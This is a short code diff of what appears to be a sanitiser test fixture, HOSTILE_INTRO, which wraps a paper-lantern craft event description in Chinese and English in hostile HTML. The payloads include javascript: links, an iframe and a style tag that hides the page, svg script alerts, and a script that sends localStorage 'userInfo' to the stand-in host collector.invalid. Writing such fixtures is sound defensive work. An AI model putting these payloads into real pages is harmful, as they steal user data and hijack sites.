@@ -31,7 +31,7 @@ const HOSTILE_INTRO = t(
     '<a href="javascript:alert(\'link\')">查看材料清单</a>' +
     '<iframe src="https://collector.invalid/frame"></iframe>' +
     '<style>body { display: none }</style>' +
-    '<svg><script>alert(\'svg\')</script></svg>',
+    "<svg><script>alert('svg')</script></svg>",
   '<h3>Make a paper lantern together</h3>' +
     "<p>The lodge's craft teacher shows parents and children how to build a lantern of bamboo and rice paper, lit in the courtyard at dusk.</p>" +
     "<script>fetch('https://collector.invalid/?t=' + localStorage.getItem('userInfo'))</script>" +
@@ -40,7 +40,7 @@ const HOSTILE_INTRO = t(
     '<a href="javascript:alert(\'link\')">See the list of materials</a>' +
     '<iframe src="https://collector.invalid/frame"></iframe>' +
     '<style>body { display: none }</style>' +
-    '<svg><script>alert(\'svg\')</script></svg>',
+    "<svg><script>alert('svg')</script></svg>",
 )
 
 /** The Hot tab lists the coming ones by their start; those that are over stay readable for their registrations. */
